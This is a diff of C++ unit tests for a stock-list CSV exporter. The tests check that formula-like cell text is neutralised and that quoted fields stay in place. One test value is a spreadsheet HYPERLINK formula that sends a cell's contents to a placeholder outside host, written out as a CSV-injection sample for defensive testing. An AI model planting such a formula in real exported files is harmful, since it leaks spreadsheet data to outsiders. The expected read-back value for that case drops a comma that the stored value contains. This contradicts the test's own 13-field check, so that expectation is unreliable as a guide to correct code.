@@ -97,7 +97,97 @@ TEST_F(StockList, RowsOfLinesAndUnallocatedUnits)
                            "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",,1,0,0,100,150",
                            "LAPTOP,LATITUDE,DELL,I5 8GB,,," + d + ",GOOD,1,0,0,100,150",
                            QStringLiteral("LAPTOP,Model_Name,HEWLETT PACKARD,I5 8GB,,,%1,,2,0,0,100,150").arg(hp),
-                           QStringLiteral("LAPTOP,@SUM(1+1),IBM,A B,,,%1,,1,0,0,100,150").arg(ibm)}));
+                           QStringLiteral("LAPTOP,'@SUM(1+1),IBM,A B,,,%1,,1,0,0,100,150").arg(ibm)}));
+}
+
+// The records of a CSV file as RFC 4180 reads them (as a spreadsheet's import does).
+QVector<QStringList> csvRecords(const QString& path)
+{
+    QFile f(path);
+    if (!f.open(QIODevice::ReadOnly))
+        return {};
+    const QString all = QString::fromUtf8(f.readAll());
+    QVector<QStringList> records;
+    QStringList fields;
+    QString field;
+    bool quoted = false;
+    for (qsizetype i = 0; i < all.size(); ++i) {
+        const QChar c = all[i];
+        if (quoted) {
+            if (c == '"' && i + 1 < all.size() && all[i + 1] == '"')
+                field += all[++i];
+            else if (c == '"')
+                quoted = false;
+            else
+                field += c;
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == ',') {
+            fields << field;
+            field.clear();
+        } else if (c == '\r' && i + 1 < all.size() && all[i + 1] == '\n') {
+            fields << field;
+            field.clear();
+            records << fields;
+            fields.clear();
+            ++i;
+        } else {
+            field += c;
+        }
+    }
+    return records;
+}
+
+struct HostileCase {
+    const char* name;
+    const char* column;
+    int field;  // the column's place in a row, from 0
+    const char* stored;
+    const char* read;  // what a CSV reader reads back
+};
+class StockListHostileText : public StockList, public ::testing::WithParamInterface<HostileCase> {};
+
+TEST_P(StockListHostileText, StaysInItsOwnFieldAndIsNoFormula)
+{
+    const HostileCase& c = GetParam();
+    rows.stockLine({{"Manufacturer", "AAA"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1},
+                    {QString::fromLatin1(c.column), QString::fromUtf8(c.stored)}});
+    rows.stockLine({{"Manufacturer", "ZZZ"}, {"Multi_Item", "TRUE"}, {"Quantity_available", 1}});
+    const QString path = home.filePath("hostile.csv");
+    ASSERT_TRUE(stocklist::writeStockList(t.db(), {false, "LAPTOP"}, path).ok());
+
+    const QVector<QStringList> records = csvRecords(path);
+    ASSERT_EQ(records.size(), 3);
+    for (const QStringList& r : records)
+        EXPECT_EQ(r.size(), 13) << r.join('|').toStdString();
+    EXPECT_EQ(records[1].value(c.field), QString::fromUtf8(c.read));
+    EXPECT_EQ(records[2].value(2), "ZZZ");
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Fields, StockListHostileText,
+    ::testing::Values(
+        HostileCase{"UnmatchedQuoteFirst", "Model_Name", 1, "\"ASPIRE", "\"ASPIRE"},
+        HostileCase{"PairedQuotes", "Model_Specification", 3, "15\" \"WIDE\" SCREEN", "15\" \"WIDE\" SCREEN"},
+        HostileCase{"Hyperlink", "Model_Name", 1, "=HYPERLINK(\"http://x.example/?\"&A1,\"Open\")",
+                    "'=HYPERLINK(\"http://x.example/?\"&A1\"Open\")"},
+        HostileCase{"Plus", "Part_Number", 4, "+44 20 7946", "'+44 20 7946"},
+        HostileCase{"Minus", "Stock_Code", 5, "-5V", "'-5V"},
+        HostileCase{"At", "Model_Name", 1, "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        HostileCase{"Condition", "Condition", 7, "=1+1", "'=1+1"},
+        HostileCase{"SignInsideIsPlainText", "Model_Name", 1, "A=B-C", "A=B-C"}),
+    [](const auto& info) { return std::string(info.param.name); });
+
+TEST_F(StockList, AFieldIsQuotedOnlyWhenItHoldsAQuote)
+{
+    rows.stockLine({{"Manufacturer", "ACER"}, {"Model_Name", "15\" SCREEN"}, {"Multi_Item", "TRUE"},
+                    {"Quantity_available", 1}, {"Sales_Price", "-3"}});
+    const QString path = home.filePath("quoted.csv");
+    ASSERT_TRUE(stocklist::writeStockList(t.db(), {false, "LAPTOP"}, path).ok());
+    const QStringList lines = linesOf(path);
+    ASSERT_EQ(lines.size(), 2);
+    EXPECT_TRUE(lines[1].startsWith("LAPTOP,\"15\"\" SCREEN\",ACER,I5 8GB,,,")) << lines[1].toStdString();
+    EXPECT_TRUE(lines[1].endsWith(",100,-3")) << lines[1].toStdString();  // amounts are no text
 }
 
 TEST_F(StockList, ShowAllTakesEveryCategory)
